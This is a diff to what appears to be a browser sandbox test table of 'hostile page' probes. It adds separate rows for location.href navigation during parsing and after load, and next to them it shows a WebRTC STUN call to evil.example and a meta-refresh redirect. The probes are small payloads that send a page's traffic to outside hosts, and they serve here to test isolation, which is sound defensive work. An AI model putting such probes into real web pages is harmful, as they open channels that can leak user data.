@@ -214,7 +214,16 @@ export const HOSTILE_PAGE_ROWS: readonly HostilePageRow[] = [
      frame.srcdoc = '<script>new RTCPeerConnection({ iceServers: [{ urls: "stun:evil.example:3478" }] })<\\/script>';
      document.body.append(frame);`,
   },
-  { name: 'location.href on every load', probe: `location.href = OUTSIDE + 'href';`, leavesOnLoad: true },
+  {
+    name: 'location.href while it is parsed',
+    probe: `location.href = OUTSIDE + 'href';`,
+    leavesOnLoad: true,
+  },
+  {
+    name: 'location.href once it has loaded',
+    probe: `addEventListener('load', () => setTimeout(() => { location.href = OUTSIDE + 'loaded'; }, 100));`,
+    leavesOnLoad: true,
+  },
   {
     name: 'a meta refresh on every load',
     probe: `const meta = document.createElement('meta'); meta.httpEquiv = 'refresh'; meta.content = '0;url=' + OUTSIDE;
